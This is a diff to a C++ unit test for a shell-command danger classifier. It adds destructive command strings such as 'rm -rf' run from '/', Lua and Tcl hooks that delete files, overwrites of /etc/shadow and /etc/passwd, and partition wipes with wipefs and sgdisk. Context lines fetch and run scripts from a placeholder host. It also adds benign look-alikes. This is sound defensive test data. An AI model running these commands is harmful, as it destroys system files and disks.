@@ -194,6 +194,34 @@ std::vector<Form> dangerous_forms() {
         {"download", "wget http://example.invalid/p.py\npython3 p.py"},
         {"download", "curl -s http://example.invalid/x > x.sh; . x.sh"},
         {"download", "curl --output /tmp/t http://example.invalid/t && chmod 755 /tmp/t && /tmp/t"},
+        // A relative name after the line or its wrapper changed into "/" is a top-level folder.
+        {"target", "cd / && rm -rf etc"},
+        {"target", "pushd / ; rm -rf var"},
+        {"target", "sudo --chdir=/ rm -rf boot"},
+        {"target", "env -C / -- rm -rf usr"},
+        {"target", "systemd-run --working-directory=/ rm -rf lib"},
+        // Interpreters under their versioned names, and Tcl's exec, open |… and file delete.
+        {"hook", "lua5.3 -e \"os.execute('rm -rf ~')\""},
+        {"hook", "luajit -e \"os.remove('/etc/shadow')\""},
+        {"hook", "tclsh8.6 <<< 'exec rm -rf ~'"},
+        {"hook", "echo 'file delete -force /etc/fstab' | tclsh"},
+        {"hook", "printf 'set f [open \"|rm -rf /\"]' | tclsh"},
+        {"hook", "jimsh -e 'exec -ignorestderr -- rm -rf /'"},
+        // A file of the system replaced by a forced link or edited in place.
+        {"target", "ln -sf /dev/null /etc/shadow"},
+        {"target", "ln -f -t /etc ./hosts"},
+        {"target", "sed -i.bak 's/x/y/' /etc/fstab"},
+        {"target", "sed -ni '1p' /etc/group"},
+        {"target", "sed --in-place -e '/root/d' /etc/passwd"},
+        // Partition tools with an option or command that writes.
+        {"disk", "wipefs -o 0x438 /dev/sdb"},
+        {"disk", "wipefs -fa /dev/sdb"},
+        {"disk", "sgdisk -n 1:0:0 /dev/sdb"},
+        {"disk", "sgdisk -i 1 -d 2 /dev/sdb"},
+        {"disk", "parted /dev/sdb resizepart 2 100%"},
+        {"disk", "parted -s /dev/sdb print rm 1"},
+        {"disk", "parted /dev/sdb"},
+        {"disk", "sfdisk /dev/sdb < layout.txt"},
         // Power-state changes.
         {"power", "shutdown -h now"},
         {"power", "reboot"},
@@ -252,6 +280,28 @@ std::vector<std::string> look_alikes() {
         "wget -O x.tgz http://example.invalid/x && tar xzf x.tgz",
         "timeout 10 make test",
         "python3 -c 'import os; print(os.getpid())'",
+        "cd ~ && rm -rf bin",
+        "sudo -D ~ rm -rf lib",
+        "cd / && rm -rf tmp/cache",
+        "lua5.4 -e 'print(os.time())'",
+        "tclsh <<< 'puts [exec ls -la]'",
+        "tclsh build.tcl",
+        "ln -sf ./a ./b",
+        "ln -s /dev/null /etc/passwd.example.link",
+        "ln -sf /etc/passwd ./passwd.link",
+        "sed -n p /etc/passwd",
+        "sed -e 's/a/b/' /etc/hosts",
+        "sed -i s/a/b/ ./file.txt",
+        "wipefs /dev/sda",
+        "wipefs -n -a /dev/sda",
+        "wipefs -O uuid,type /dev/sda",
+        "sgdisk -p /dev/sda",
+        "sgdisk --info=1 /dev/sda",
+        "parted -l",
+        "parted -s /dev/sda unit mib print",
+        "fdisk -l /dev/sda",
+        "sfdisk -d /dev/sda",
+        "gdisk -l /dev/sda",
     };
 }
 
@@ -273,7 +323,7 @@ TEST(DangerClasses, EveryClassIsRecognisedWithADescription) {
 
 TEST(DangerClasses, LookAlikesAreNotDangerous) {
     const auto forms = look_alikes();
-    ASSERT_EQ(forms.size(), 40u);
+    ASSERT_EQ(forms.size(), 62u);
     std::size_t false_alarms = 0;
     for (const std::string& command : forms) {
         SCOPED_TRACE(command);
